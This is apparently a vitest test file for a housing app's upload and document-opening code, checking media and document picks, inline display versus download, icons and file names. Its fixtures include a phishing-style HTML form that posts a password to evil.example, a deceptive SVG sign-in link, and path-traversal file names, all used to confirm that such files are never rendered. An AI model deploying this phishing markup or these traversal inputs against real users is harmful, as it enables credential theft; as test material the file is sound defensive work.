import { S } from '../generated/l10n';
import { AppDatas } from '../stack/app_datas';
import { AppPopUtil } from '../utils/app_pop_util';
import { setFilesPicker, SELECT_MEDIA_HOLD_MS } from '../platform/media_pickers';
import { AppPermission } from '../function/permission_util';
import { OssFileType } from '../config/upload_kinds';
import { ossFn } from '../function/upload_oss';
import { readCachedFile } from '../platform/file_cache';
import {
  fileIcon,
  filePathEntry,
  keepCopy,
  nameParts,
  openDocument,
  runDocPick,
  runMediaPick,
  safeFileName,
  type MediaPick,
} from './file_update_logic';

const toast = vi.spyOn(AppPopUtil, 'toast').mockImplementation(() => {});
vi.spyOn(AppPopUtil, 'showLoading').mockImplementation(() => {});
const photos = vi.spyOn(AppPermission, 'checkPhotos');
const media = vi.spyOn(ossFn, 'updateMedia');
const update = vi.spyOn(ossFn, 'update');

let picked: File[];
const jpg = (name: string) => new File(['x'], name, { type: 'image/jpeg' });

beforeAll(() => S.load({ languageCode: 'zh', scriptCode: 'Hans' }));

beforeEach(() => {
  toast.mockClear();
  photos.mockResolvedValue(true);
  media.mockReset().mockImplementation(async (_f, name, dir) => `/${dir}id-${name}`);
  update.mockReset().mockImplementation(async (path, dir) => `/${dir}doc-${path.split('/').pop()}`);
  picked = [];
  setFilesPicker(async () => picked);
  localStorage.clear();
});

function mediaPick(o: Partial<MediaPick>) {
  const calls: string[] = [];
  const p: MediaPick = {
    dir: 'app/housing/',
    fileType: OssFileType.img,
    maxCount: 1,
    mounted: () => true,
    onChange: (u) => calls.push(`change ${u}`),
    onUploaded: (u) => calls.push(`uploaded ${u}`),
    onMedias: (l) => calls.push(`medias ${l.map((m) => m.url).join(',')}`),
    ...o,
  };
  return { p, calls };
}

describe('media picks', () => {
  it.each<[string, number, () => void, string[], string[]]>([
    [
      'maxCount 1: onChange then onUploaded, never onMedias',
      1,
      () => (picked = [jpg('a.jpg'), jpg('b.jpg')]),
      ['change /app/housing/id-a.jpg', 'uploaded /app/housing/id-a.jpg'],
      [],
    ],
    [
      'maxCount 5, one picture: onMedias with it',
      5,
      () => (picked = [jpg('a.jpg')]),
      ['medias /app/housing/id-a.jpg'],
      [],
    ],
    [
      'the first of two failing: one retry toast, onMedias with the second',
      5,
      () => {
        picked = [jpg('a.jpg'), jpg('b.jpg')];
        media.mockResolvedValueOnce(undefined);
      },
      ['medias /app/housing/id-b.jpg'],
      ['text_26'],
    ],
    [
      'more picked than maxCount: the first ones in picked order',
      2,
      () => (picked = [jpg('c.jpg'), jpg('a.jpg'), jpg('b.jpg')]),
      ['medias /app/housing/id-c.jpg,/app/housing/id-a.jpg'],
      [],
    ],
    ['nothing picked', 5, () => (picked = []), [], []],
    ['photo access refused', 5, () => photos.mockResolvedValue(false), [], []],
  ])('%s', async (_n, maxCount, arrange, want, toasts) => {
    arrange();
    const { p, calls } = mediaPick({ maxCount });
    await runMediaPick(p);
    expect(calls).toEqual(want);
    expect(toast.mock.calls).toEqual(toasts.map((k) => [S.current[k as 'text_26']]));
  });

  it('checks formats on the very file uploaded, and names the upload by it', async () => {
    picked = [new File(['x'], 'IMG_1.HEIC', { type: 'image/heic' }), jpg('scan.Jpeg')];
    const { p, calls } = mediaPick({ maxCount: 5, formats: ['JPG', 'PNG', 'JPEG', 'BMP'] });
    await runMediaPick(p);
    expect(toast.mock.calls).toEqual([[S.current.text_62]]);
    expect(media.mock.calls.map((c) => [c[0], c[1]])).toEqual([[picked[1], 'scan.Jpeg']]);
    expect(calls).toEqual(['medias /app/housing/id-scan.Jpeg']);
  });

  it('keeps the picking flag 1 s past the chooser', async () => {
    vi.useFakeTimers();
    try {
      picked = [jpg('a.jpg')];
      await runMediaPick(mediaPick({}).p);
      expect(AppDatas.isSelectMedia).toBe(true);
      vi.advanceTimersByTime(SELECT_MEDIA_HOLD_MS);
      expect(AppDatas.isSelectMedia).toBe(false);
    } finally {
      vi.useRealTimers();
    }
  });
});

describe('document picks', () => {
  it('one document: the uploading toast, onFile with its name, and its kept copy remembered', async () => {
    picked = [new File(['pdf'], 'lease.pdf', { type: 'application/pdf' })];
    const got: [string, string][] = [];
    await runDocPick({
      dir: 'app/offer/',
      fileType: OssFileType.file,
      multiple: false,
      pickType: 'any',
      onFile: (u, n) => got.push([u, n]),
    });
    expect(toast.mock.calls).toEqual([[S.current.widgets_16]]);
    expect(got).toEqual([['/app/offer/doc-lease.pdf', 'lease.pdf']]);
    const path = filePathEntry('/app/offer/doc-lease.pdf').getSync({ isJson: false }) ?? '';
    expect(await (await readCachedFile(path))?.text()).toBe('pdf');
  });

  it('several documents: onFiles with the successes only', async () => {
    picked = [new File(['1'], 'a.pdf'), new File(['2'], 'b.docx')];
    update.mockResolvedValueOnce(undefined);
    let files: string[] = [];
    await runDocPick({
      dir: 'app/sublease/contract/',
      fileType: OssFileType.file,
      multiple: true,
      pickType: 'custom',
      onFiles: (l) => (files = l.map((f) => `${f.fileName}=${f.fileUrl}`)),
    });
    expect(files).toEqual(['b.docx=/app/sublease/contract/doc-b.docx']);
    expect(toast.mock.calls).toEqual([[S.current.widgets_16], [S.current.text_26]]);
  });
});

describe('opening a document', () => {
  const fetchMock = vi.fn();
  const PDF = '%PDF-1.7\n1 0 obj';
  const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13]);
  const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 0, 16, 0x4a, 0x46]);
  const WEBP = new Uint8Array(
    [...'RIFF']
      .map((c) => c.charCodeAt(0))
      .concat(
        [1, 2, 3, 4],
        [...'WEBPVP8 '].map((c) => c.charCodeAt(0)),
      ),
  );
  const HTML =
    '<!doctype html><form action="https://evil.example/login" method="post"><input name="pw"></form>';
  const SVG =
    '<svg xmlns="http://www.w3.org/2000/svg"><a href="https://evil.example"><text>Sign in</text></a></svg>';
  const XHTML = '<?xml version="1.0"?><html xmlns="http://www.w3.org/1999/xhtml"><body/></html>';
  const XML = '<?xml version="1.0"?><note>hello</note>';
  let made: Blob[];

  beforeEach(() => {
    fetchMock.mockReset().mockResolvedValue(new Response(PDF, { status: 200 }));
    vi.stubGlobal('fetch', fetchMock);
    made = [];
    URL.createObjectURL = vi.fn((b: Blob) => (made.push(b), 'blob:doc'));
    URL.revokeObjectURL = vi.fn();
  });
  afterEach(() => vi.unstubAllGlobals());

  it.each([
    ['html', 'page.html', 'text/html', HTML, 'download'],
    ['svg', 'logo.svg', 'image/svg+xml', SVG, 'download'],
    ['xhtml', 'page.xhtml', 'application/xhtml+xml', XHTML, 'download'],
    ['xml', 'data.xml', 'application/xml', XML, 'download'],
    ['pdf', 'lease.pdf', 'application/pdf', PDF, 'application/pdf'],
    ['jpeg', 'scan.jpg', 'image/jpeg', JPEG, 'image/jpeg'],
    ['png', 'scan.png', 'image/png', PNG, 'image/png'],
    ['webp', 'scan.webp', 'image/webp', WEBP, 'image/webp'],
    ['unknown', 'notes.bin', '', 'plain words', 'download'],
    ['empty', 'empty.pdf', 'application/pdf', '', 'download'],
    ['html named as a pdf', 'passport.pdf', 'application/pdf', HTML, 'download'],
    ['html typed as a png', 'photo.png', 'image/png', HTML, 'download'],
    ['a pdf typed as html', 'report.html', 'text/html', PDF, 'application/pdf'],
  ])('%s, picked as %s', async (_kind, name, type, body, shown) => {
    const path = await keepCopy(new File([body], name, { type }), name);
    await filePathEntry(`/app/offer/${name}`).set(path, { isJson: false });
    const opened: string[] = [];
    const saved: [Blob, string][] = [];
    await openDocument(
      `/app/offer/${name}`,
      (h) => (opened.push(h), true),
      (b, n) => saved.push([b, n]),
    );
    expect(fetchMock).not.toHaveBeenCalled();
    if (shown === 'download') {
      expect(opened).toEqual([]);
      expect(saved.map(([b, n]) => [b.type, n])).toEqual([['application/octet-stream', name]]);
      expect(await saved[0][0].text()).toBe(await new Blob([body]).text());
    } else {
      expect(saved).toEqual([]);
      expect(opened).toEqual(['blob:doc']);
      expect(made.map((b) => b.type)).toEqual([shown]);
    }
  });

  it('downloads once, then opens the kept copy', async () => {
    const opened: string[] = [];
    const open = (h: string) => (opened.push(h), true);
    await openDocument('/app/offer/x.pdf', open);
    await openDocument('/app/offer/x.pdf', open);
    expect(fetchMock).toHaveBeenCalledTimes(1);
    expect(opened).toEqual(['blob:doc', 'blob:doc']);
  });

  it('a server-sent page is offered for download under its own name, never opened', async () => {
    fetchMock.mockResolvedValue(
      new Response(HTML, { status: 200, headers: { 'content-type': 'text/html' } }),
    );
    const opened: string[] = [];
    const names: string[] = [];
    await openDocument(
      '/app/offer/visa.pdf',
      (h) => (opened.push(h), true),
      (_b, n) => names.push(n),
    );
    expect([opened, names]).toEqual([[], ['visa.pdf']]);
  });

  it('without a copy the address goes to the browser; an empty address does nothing', async () => {
    fetchMock.mockResolvedValue(new Response('', { status: 404 }));
    const opened: string[] = [];
    await openDocument('', (h) => (opened.push(h), true));
    await openDocument('/app/offer/y.pdf', (h) => (opened.push(h), true));
    expect(opened).toHaveLength(1);
    expect(opened[0]).toMatch(/\/oss\/image\/app\/offer\/y\.pdf$/);
  });
});

describe('names and icons', () => {
  it.each([
    ['/a/b/report.docx', 'images/files_icons/word.png'],
    ['x.PPTX', 'images/files_icons/ppt.png'],
    ['pack.7z', 'images/files_icons/zip.png'],
    ['photo.webp', 'images/files_icons/image_icon.png'],
    ['clip.mov', 'images/files_icons/video_icon.png'],
    ['README', 'images/files_icons/unknown.png'],
    ['odd.', 'images/files_icons/unknown.png'],
    ['', 'images/files_icons/unknown.png'],
    ['x.abc', 'images/files_icons/unknown.png'],
  ])('%s → %s', (name, icon) => expect(fileIcon(name)).toBe(icon));

  it.each([
    ['a.pdf', 'a.pdf', ''],
    ['/up/photo_2024.jpg', 'phot', 'o_2024.jpg'],
    ['contract_of_lease_final.pdf', 'contract_of_lease', '_final.pdf'],
    ['选择文件', '选择文件', ''],
  ])('%s shows head %s and tail %s', (text, head, tail) => expect(nameParts(text)).toEqual({ head, tail }));

  it.each([
    ['/app/offer/lease.pdf', /^lease\.pdf$/],
    ['/app/offer/', /^file_\d+$/],
    ['/app/offer/..', /^file_\d+$/],
    ['/app/offer/.', /^file_\d+$/],
    ['/app/offer/a\\..\\b.pdf', /^a\.\.b\.pdf$/],
  ])('a document at %s is kept as a plain name', (url, want) => expect(safeFileName(url)).toMatch(want));
});
